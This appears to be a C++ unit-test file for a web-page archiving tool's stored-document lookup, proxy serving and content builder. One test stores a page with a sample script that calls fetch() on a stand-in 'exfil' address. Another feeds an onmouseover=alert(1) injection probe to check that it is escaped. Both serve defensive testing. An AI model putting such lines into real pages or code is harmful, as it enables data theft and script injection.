// The stored-document lookup as one table of requests against a small
// store, and what the content builder makes of its answers.
#include <QThreadPool>
#include <functional>

#include "serving/serving_fixture.h"
#include "language/texts.h"
#include "viewing/content_builder.h"

namespace quillop::viewing {

using serving::OffThread;
using serving::ServingTest;
using serving::Put;
namespace {

using store::TableId;

constexpr const char* kSite = "http://site.test/";

// Fixture shared by every test below: SetUp stores three documents and two attached files of page_
// in the test store, and keeps their record numbers so FileOf can name the stored files each test
// expects.
class LookupTest : public ServingTest {
protected:
    void SetUp() override {
        ServingTest::SetUp();
        // The page holds three versions, which the cases below reach as versions 1 to 3 through
        // FileOf and displayed_version.
        page_ = Doc(std::string(kSite) + "page.html", "text/html",
                    {"<p>new words here</p>", "<p>old words</p>", "<p>oldest</p>"});
        moved_ = Doc(std::string(kSite) + "moved.html", "text/html", {"<p>moved</p>"});
        // The text note holds two versions, so a highlighted request has a previous version to
        // compare against.
        note_ = Doc(std::string(kSite) + "note.txt", "text/plain", {"a < b\r\nline two", "a < b"});
        // Both attached files hang off page_, so a request that names page.html as its referer can
        // find them in the kImg table.
        logo_ = Attached(page_, std::string(kSite) + "logo.gif", "image/gif", "GIF89a");
        sheet_ = Attached(page_, std::string(kSite) + "s.css", "text/css", "p{}");
        // The black-listed prefix is needed by FilesAskedForByAPageBecomeAttachedFilesOnce, which
        // checks that a request under it adds no attached record; SetUp stops if the add fails.
        ASSERT_TRUE(store_.black_list().Add("http://ads.test/").ok());
    }
    // Counts the records of the attached-file table; tests compare it before and after lookups to
    // see whether a request created a record.
    size_t ImgRecords() { return store_.img().RecCount(); }

    uint32_t page_ = 0, moved_ = 0, note_ = 0, logo_ = 0, sheet_ = 0;
};

// Each case gets a fresh StoredLookup, lets prepare change its view settings or redirections, and
// then checks the three fields FindStored writes into the FoundRecord. The expected names are
// callables, and none stands for a field that must stay empty.
TEST_F(LookupTest, FindStoredAnswersEachKindOfRequest) {
    const std::string page = std::string(kSite) + "page.html";
    struct Case {
        const char* name;
        std::string url, referer;
        std::function<void(StoredLookup&)> prepare;
        std::function<std::string()> file, compare;
        std::string type;
    };
    auto none = [] { return std::string(); };
    const std::vector<Case> cases = {
        {"newest version", page, "", nullptr, [&] { return FileOf(page_); }, none, "text/html"},
        {"highlighted against the previous one", page, "",
         [](StoredLookup& l) { l.view().highlight = true; }, [&] { return FileOf(page_); },
         [&] { return FileOf(page_, TableId::kMain, 2); }, "text/html"},
        {"an older version shown", page, "", [](StoredLookup& l) { l.view().displayed_version = 3; },
         [&] { return FileOf(page_, TableId::kMain, 3); }, none, "text/html"},
        {"a missing version falls back to a newer one", page, "",
         [](StoredLookup& l) { l.view().displayed_version = 5; },
         [&] { return FileOf(page_, TableId::kMain, 3); }, none, "text/html"},
        {"plain text highlighted", std::string(kSite) + "note.txt", "",
         [](StoredLookup& l) { l.view().highlight = true; }, [&] { return FileOf(note_); },
         [&] { return FileOf(note_, TableId::kMain, 2); }, "text/plain"},
        {"relocated address maps back", std::string(kSite) + "new-home.html", "",
         [](StoredLookup& l) { l.redirections().Add("http://site.test/new-home.html", "http://site.test/moved.html"); },
         [&] { return FileOf(moved_); }, none, "text/html"},
        {"attached file of its page", std::string(kSite) + "logo.gif", page, nullptr,
         [&] { return FileOf(logo_, TableId::kImg); }, none, "image/gif"},
        {"page being analysed: its images are not served", std::string(kSite) + "logo.gif", page,
         [page](StoredLookup& l) { l.view().analysis_page = page; }, none, none, ""},
        {"nine characters or fewer", "http://a/", "", nullptr, none, none, ""},
        {"the program's style sheet", "http://styles.css/", "", nullptr,
         [] { return std::string(":/html/styles.css"); }, none, "text/css"},
    };
    for (const Case& c : cases) {
        // Labels any failure below with the case's name.
        SCOPED_TRACE(c.name);
        // A new lookup per case keeps highlight, displayed_version, analysis_page and added
        // redirections from leaking into the next case.
        StoredLookup lookup(store_);
        if (c.prepare) c.prepare(lookup);
        FoundRecord r;
        r.Url = c.url;
        r.Referer = c.referer;
        // FindStored fills FileName, CompareFileName and ContentType in place; the request only
        // sets Url and Referer.
        lookup.FindStored(r);
        EXPECT_EQ(r.FileName, c.file());
        EXPECT_EQ(r.CompareFileName, c.compare());
        EXPECT_EQ(r.ContentType, c.type);
    }
}

// A document stored with a redirection target must be answered first with kRedirection and then,
// once the reader follows the redirect, with the stored file itself. The views' FindStored and the
// proxy's FindStoredForProxy are run through the same steps.
TEST_F(LookupTest, ARelocatedDocumentSendsTheReaderOnThenIsServed) {
    const std::string old = std::string(kSite) + "old.html";
    // The fourth argument is the relocation target, and its %20 must come out escaped once, not
    // twice.
    const uint32_t relocated = Doc(old, "text/html", {"<p>relocated</p>"}, std::string(kSite) + "new%20home.html");
    StoredLookup lookup(store_);
    // Only the proxy path is handed this list; the views' path uses state inside the lookup.
    AddressPairs proxy_list(10);
    // The views and the proxy's browsers alike; the proxy's list is its own.
    for (bool proxy : {false, true}) {
        SCOPED_TRACE(proxy ? "proxy" : "views");
        auto find = [&](const std::string& url) {
            FoundRecord r;
            r.Url = url;
            if (proxy) {
                lookup.FindStoredForProxy(r, proxy_list);
            } else {
                lookup.FindStored(r);
            }
            return r;
        };
        const FoundRecord sent = find(old);
        EXPECT_EQ(sent.FileName, kRedirection);
        // Default build options; the content builder turns the kRedirection record into a redirect
        // address.
        const Content c = DoBuildContent(sent, {});
        EXPECT_EQ(c.redirect, std::string(kSite) + "new%20home.html");  // escaped once
        // The reader comes back with the address as a browser decodes it.
        const FoundRecord there = find(LookupAddress("GET", c.redirect, {}));
        EXPECT_EQ(there.FileName, FileOf(relocated));
        // kDocument shows the target resolved to a stored main-table record and did not lead to
        // another redirect.
        EXPECT_EQ(there.known, Known::kDocument);
    }
}

// The proxy path ignores the view's displayed_version, still pairs the newest version with version
// 2 for comparison, and marks the page read. Plain text reaches the browser unchanged, and an
// unknown file asked for by a stored page adds no attached record here.
TEST_F(LookupTest, TheProxyServesTheNewestVersionAndChangesNothingElse) {
    const std::string page = std::string(kSite) + "page.html";
    StoredLookup lookup(store_);
    lookup.view().displayed_version = 3;  // what a view shows does not count
    AddressPairs list(10);
    // Clearing the read flag and committing it before the request means IsRead below can only be
    // true if the proxy lookup set it.
    store::TElement e(store_, TableId::kMain);
    e.SetRecNo(page_);
    e.SetRead(false);
    e.table().Commit();
    FoundRecord r;
    r.Url = page;
    lookup.FindStoredForProxy(r, list);
    EXPECT_EQ(r.FileName, FileOf(page_));
    EXPECT_EQ(r.CompareFileName, FileOf(page_, TableId::kMain, 2));  // CompareForExternal
    // e is placed on the page again before the flag is read back.
    e.SetRecNo(page_);
    EXPECT_TRUE(e.IsRead());
    // Text other than HTML goes to the browser as stored.
    r = FoundRecord{};
    r.Url = std::string(kSite) + "note.txt";
    lookup.FindStoredForProxy(r, list);
    BuildOptions o;
    // With source_view off, plain text is served as its stored file and is not turned into an HTML
    // source view (compare "other text shown as source" in ContentFollowsTheTypeRules).
    o.source_view = false;
    const Content text = DoBuildContent(r, o);
    EXPECT_EQ(text.type, "text/plain");
    EXPECT_EQ(text.file, FileOf(note_));
    // A file no page holds is not made an attached file for a browser.
    const size_t before = ImgRecords();
    r = FoundRecord{};
    r.Url = std::string(kSite) + "photo.jpg";
    r.Referer = page;
    lookup.FindStoredForProxy(r, list);
    EXPECT_EQ(r.known, Known::kNothing);
    EXPECT_EQ(ImgRecords(), before);
}

// A file not yet stored, asked for by a stored page, gets one kImg record under that page and is
// remembered in requested_files. Repeats, black-listed or FTP addresses, addresses built by
// scripts and pages not stored add nothing.
TEST_F(LookupTest, FilesAskedForByAPageBecomeAttachedFilesOnce) {
    StoredLookup lookup(store_);
    const std::string page = std::string(kSite) + "page.html";
    const size_t before = ImgRecords();
    // The same request twice; the count check after the loop shows the second one found the record
    // the first made.
    for (int i = 0; i < 2; ++i) {
        FoundRecord r;
        r.Url = std::string(kSite) + "photo.jpg";
        r.Referer = page;
        lookup.FindStored(r);
        // The record exists now but has no stored file yet, so FileName stays empty while the
        // referer's file is still given.
        EXPECT_TRUE(r.FileName.empty());
        EXPECT_EQ(r.RefererFileName, FileOf(page_));
    }
    EXPECT_EQ(ImgRecords(), before + 1);
    store::TElement made(store_, TableId::kImg);
    ASSERT_TRUE(made.FindURL(std::string(kSite) + "photo.jpg"));
    // The new record's location is the page that asked for it.
    EXPECT_EQ(made.GetLocation(), page);
    EXPECT_TRUE(lookup.requested_files().Contains(std::string(kSite) + "photo.jpg", page));

    // Never for black-listed or FTP addresses, nor without a stored page.
    for (const std::string& url : {std::string("http://ads.test/banner.gif"), std::string("ftp://site.test/f.zip")}) {
        FoundRecord r;
        r.Url = url;
        r.Referer = page;
        // Neither request may add a record; the count after the shop requests shows this.
        lookup.FindStored(r);
    }
    // Another site's file only when the page's stored markup names it: an
    // address its scripts built is not queued for the next capture.
    const std::string shop = std::string(kSite) + "shop.html";
    // Only the img tag names the cdn.test picture; the x.test address appears only inside script
    // text.
    Doc(shop, "text/html", {"<img src=\"http://cdn.test/pic.png\"><script>fetch('http://x.test/exfil?d=1')</script>"});
    for (const std::string& url : {std::string("http://cdn.test/pic.png"), std::string("http://x.test/exfil?d=1")}) {
        FoundRecord r;
        r.Url = url;
        r.Referer = shop;
        lookup.FindStored(r);
    }
    store::TElement made_for_shop(store_, TableId::kImg);
    EXPECT_TRUE(made_for_shop.FindURL("http://cdn.test/pic.png"));
    EXPECT_FALSE(made_for_shop.FindURL("http://x.test/exfil?d=1"));
    // Two records in all: photo.jpg and pic.png. The black-listed, FTP and script-built addresses
    // added none.
    EXPECT_EQ(ImgRecords(), before + 2);

    FoundRecord orphan;
    orphan.Url = "http://elsewhere.test/x.png";
    orphan.Referer = "http://elsewhere.test/not-stored.html";
    // A fresh lookup with a referer that is not stored leaves the count at two.
    StoredLookup fresh(store_);
    fresh.FindStored(orphan);
    EXPECT_EQ(ImgRecords(), before + 2);
}

// FindStoredFromThread hands the lookup to the thread of context and waits. The first call runs
// through OffThread and fills r. The second gives up after its bound of 50 because the main thread
// is blocked in task.get() and serves no events.
TEST_F(LookupTest, AnotherThreadWaitsForTheLookupWithABound) {
    StoredLookup lookup(store_);
    QObject context;
    FoundRecord r;
    r.Url = std::string(kSite) + "page.html";
    EXPECT_TRUE(OffThread([&] { return FindStoredFromThread(lookup, &context, r); }));
    EXPECT_EQ(r.FileName, FileOf(page_));

    // This thread does not serve its events: the caller gives up and keeps
    // its record; the lookup left queued does nothing when it runs.
    FoundRecord late;
    late.Url = r.Url;
    // The call runs on its own thread while this thread waits, so the lookup it queues cannot run
    // until processEvents below.
    auto task = std::async(std::launch::async, [&] { return FindStoredFromThread(lookup, &context, late, 50); });
    EXPECT_FALSE(task.get());
    EXPECT_TRUE(late.FileName.empty());
    // Running the queued lookup now must not write into late after its caller gave up.
    QCoreApplication::processEvents();
    EXPECT_TRUE(late.FileName.empty());
}

// An embed whose src is relative to page.html must be rewritten to the stored kImg file of the
// attached movie. The objects come from StoredObjects on this thread, while FixHtmlOrScriptApp
// runs on another.
TEST_F(LookupTest, PlugInsOfAFixedPagePointAtTheirStoredFiles) {
    StoredLookup lookup(store_);
    QObject context;
    const uint32_t movie = Attached(page_, std::string(kSite) + "movie.swf", "application/x-shockwave-flash", "FWS");
    const html::EmbeddedObjects objects = StoredObjects(lookup, &context);
    const std::string fixed = OffThread([&] {
        return html::FixHtmlOrScriptApp("<embed src=\"movie.swf\">", std::string(kSite) + "page.html", "", 0,
                                           &objects);
    });
    EXPECT_NE(fixed.find(FileOf(movie, TableId::kImg)), std::string::npos) << fixed;
}

// Two builds of the same record are started; the second is stopped at once, so only one Content
// must be delivered. With CompareFileName set, the body is expected to carry the '<SpAn'
// highlighting.
TEST_F(LookupTest, ContentIsBuiltOnAWorkerAndCanBeCancelled) {
    FoundRecord r;
    r.Url = std::string(kSite) + "page.html";
    r.FileName = FileOf(page_);
    r.CompareFileName = FileOf(page_, TableId::kMain, 2);
    r.ContentType = "text/html";
    QObject context;
    std::vector<Content> got;
    BuildContentAsync(r, {}, &context, [&](Content c) { got.push_back(std::move(c)); });
    auto cancelled = BuildContentAsync(r, {}, &context, [&](Content c) { got.push_back(std::move(c)); });
    // stop is set on the handle the second call returned, before the pool is drained.
    cancelled->stop = true;
    // waitForDone lets the workers finish, and processEvents then delivers the callbacks queued
    // for context.
    QThreadPool::globalInstance()->waitForDone();
    QCoreApplication::processEvents();
    ASSERT_EQ(got.size(), 1u);
    EXPECT_NE(got[0].body.find("<SpAn"), std::string::npos) << got[0].body;
}

// GetRedirectedFrom must end on a two-address loop and return one of its two addresses. An
// AddressPairs of capacity 3 keeps the last three of ten entries, so entry 0 is gone. Find matches
// entry 9 in upper case with a trailing slash.
TEST_F(LookupTest, RedirectionsAreBoundedAndLoopsEnd) {
    StoredLookup lookup(store_);
    lookup.redirections().Add("http://a.test/1", "http://a.test/2");
    lookup.redirections().Add("http://a.test/2", "http://a.test/1");
    const std::string end = lookup.GetRedirectedFrom("http://a.test/1");
    EXPECT_TRUE(end == "http://a.test/1" || end == "http://a.test/2");
    AddressPairs small(3);
    for (int i = 0; i < 10; ++i) small.Add("http://x.test/" + std::to_string(i), "y");
    EXPECT_EQ(small.size(), 3u);
    EXPECT_TRUE(small.Find("http://x.test/0").empty());
    EXPECT_EQ(small.Find("HTTP://X.TEST/9/").size(), 1u);  // case and trailing slash ignored
}

// Each case writes the served file (and an older version if given) into the test directory, builds
// it with run_length 5, and checks the nothing flag, the served type, and either the file path
// with an empty body or strings the body must or must not hold.
TEST_F(LookupTest, ContentFollowsTheTypeRules) {
    const std::string dir = dir_.path();
    struct Case {
        const char* name;
        std::string type, content, older;
        std::string served_type;
        std::vector<std::string> contains{}, lacks{};
        bool from_file = false;
        bool nothing = false;
    };
    // The highlighted-HTML case expects this whole opening mark; the source-view case checks only
    // its first five characters.
    const std::string mark = OpeningMark(0, 0x66FFFF);
    const std::vector<Case> cases = {
        {"style sheet as stored", "text/css", "p{color:red}", "", "text/css", {}, {}, true},
        {"script fixed", "application/x-javascript", "x=Math.random();", "", "application/x-javascript",
         {"0.5"}, {"Math.random()"}},
        {"other text shown as source", "text/csv", "a<b\nc  d", "", "text/html",
         {"<html><code>a&lt;b<br>c&nbsp;&nbsp;d</code></html>"}},
        {"a type without a slash is text", "weird", "x<y", "", "text/html", {"x&lt;y"}},
        {"source view highlights with live marks only", "text/plain",
         "same text here <SpAn onmouseover=alert(1)> and more brand new words", "same text here", "text/html",
         {mark.substr(0, 5)}, {"<SpAn onmouseover", "<span onmouseover"}},
        {"HTML highlighted", "text/html", "<p>old part</p><p>completely new paragraph text</p>",
         "<p>old part</p>", "text/html", {mark}},
        {"UTF-8 gets its mark", "text/html; charset=utf-8", "<p>x</p>", "", "text/html; charset=utf-8",
         {"\xEF\xBB\xBF<p>x</p>"}},
        {"empty file is nothing", "text/html", "", "", "", {}, {}, false, true},
        {"image as stored", "image/png", "PNGDATA", "", "image/png", {}, {}, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        FoundRecord r;
        r.Url = "http://site.test/doc";
        r.FileName = dir + "served";
        r.ContentType = c.type;
        Put(r.FileName, c.content);
        if (!c.older.empty()) {
            r.CompareFileName = dir + "older";
            Put(r.CompareFileName, c.older);
        }
        BuildOptions o;
        o.run_length = 5;
        const Content got = DoBuildContent(r, o);
        EXPECT_EQ(got.nothing, c.nothing);
        // For an empty file only the nothing flag is checked.
        if (c.nothing) continue;
        EXPECT_EQ(got.type, c.served_type);
        // Images and style sheets are served from their stored file, with no body built in memory.
        if (c.from_file) {
            EXPECT_EQ(got.file, r.FileName);
            EXPECT_TRUE(got.body.empty());
            continue;
        }
        for (const std::string& s : c.contains) EXPECT_NE(got.body.find(s), std::string::npos) << got.body;
        for (const std::string& s : c.lacks) EXPECT_EQ(got.body.find(s), std::string::npos) << got.body;
        // The older file is removed after each case that gets this far.
        std::filesystem::remove(dir + "older");
    }
}

}  // namespace
}  // namespace quillop::viewing
